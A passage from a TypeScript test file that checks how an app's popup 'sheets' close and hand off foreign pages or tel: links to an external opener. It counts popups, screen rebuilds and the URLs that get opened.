    assert.equal(popup.onMainFrameLoad(shown('https://accounts.example.net/', 'GET')), 'cancel');
    s.events.onUserInput();
    assert.equal(await nav('tel:+15550100', true), 'cancel');
    await settle();
    assert.deepEqual(s.services.opener.opened, ['https://accounts.example.net/', 'tel:+15550100']);
    // Two navigations have left by now, but the sheet still has its first page to show, unlike the
    // sheets in the tests below.
    assert.equal(s.state.popups.count, 1, 'a sheet that showed a page stays');
  });

  // Two ways for a sheet to lose its first content: at the response, when the page turns out to be
  // foreign, and before any request, when the link belongs to another application. In both cases
  // nothing has been shown in the sheet yet.
  const leaving: [string, (popup: PopupRequest) => Promise<unknown>][] = [
    ['its first page goes out', async (p) => p.onMainFrameLoad(shown('https://accounts.example.net/', 'GET'))],
    [
      'its first link goes to another app',
      async (p) => p.onNavigation({ url: 'tel:+15550100', isUserGesture: true, isTopFrameLink: false }),
    ],
  ];
  for (const [name, leave] of leaving) {
    it(`a sheet whose ${name} closes rather than stay empty`, async () => {
      const s = start(settings());
      // A single press covers both steps: it asks for the sheet, and it still counts when the
      // sheet's first page or link leaves, so one URL is opened at the end.
      s.events.onUserInput();
      const popup = s.events.onCreateWindow({ url: 'https://www.example.com/login', isUserGesture: true });
      assert.ok(popup);
      // Taken after the sheet has opened, so that a rebuild for its opening can't pass for the one
      // that must follow its closing.
      const before = s.host.rebuilds;
      await leave(popup);
      await settle();
      assert.equal(s.state.popups.count, 0);
      assert.ok(s.host.rebuilds > before, 'the screen shows the sheet gone');
      assert.equal(s.services.opener.opened.length, 1);
    });
  }
});
